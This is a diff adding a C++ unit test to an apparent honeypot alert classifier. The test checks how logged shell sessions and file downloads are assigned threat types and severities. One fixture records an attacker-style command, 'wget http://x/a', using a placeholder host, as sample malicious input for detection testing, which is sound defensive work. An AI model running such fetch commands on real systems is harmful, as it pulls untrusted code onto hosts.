@@ -166,6 +166,34 @@ TEST(Classification, CarriedFieldsAndPayloadDefault) {
     EXPECT_EQ(alert.fw_status, "[AUTO-BLOCKED]");
 }
 
+TEST(Classification, ShellSessionsAndDownloads) {
+    const Row rows[] = {
+        {"shell on telnet",
+         R"({"src_ip": "203.0.113.7", "target_port": 23, "commands": ["uname -a"], "downloads": []})",
+         Expected{"Shell session", "HIGH", AUTO, auto_rec("23"), "23"}},
+        {"shell on 2222 (a MEDIUM port)", R"({"src_ip": "203.0.113.7", "target_port": 2222, "commands": []})",
+         Expected{"Shell session", "HIGH", AUTO, auto_rec("2222"), "2222"}},
+        {"download", R"({"src_ip": "203.0.113.7", "target_port": 22, "commands": ["wget http://x/a"],
+                        "downloads": ["http://x/a"]})",
+         Expected{"Malware download", "CRITICAL", AUTO, auto_rec("22"), "22"}},
+        {"download from the LAN", R"({"src_ip": "10.1.2.3", "target_port": 22, "downloads": ["http://x/a"]})",
+         Expected{"Malware download", "LOW (Internal Test)", NOT, NO_ACTION, "22"}},
+        {"not a list", R"({"src_ip": "203.0.113.7", "target_port": 22, "commands": "id", "downloads": "http://x"})",
+         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22"), "22"}},
+        {"carried fields win", R"({"src_ip": "203.0.113.7", "target_port": 22, "downloads": ["u"],
+                                  "threat_type": "T", "severity": "S"})",
+         Expected{"T", "S", AUTO, auto_rec("22"), "22"}},
+    };
+    for (const Row& row : rows) {
+        const auto c = classify(nlohmann::json::parse(row.event));
+        ASSERT_TRUE(c) << row.name;
+        EXPECT_EQ(c->threat_type, row.expected->threat_type) << row.name;
+        EXPECT_EQ(c->severity, row.expected->severity) << row.name;
+        EXPECT_EQ(c->fw_status, row.expected->fw_status) << row.name;
+        EXPECT_EQ(c->recommendation, row.expected->recommendation) << row.name;
+    }
+}
+
 TEST(Classification, NonObjectEventsFail) {
     for (const char* text : {"[1, 2]", "42", "\"x\"", "null"})
         EXPECT_FALSE(classify(nlohmann::json::parse(text))) << text;
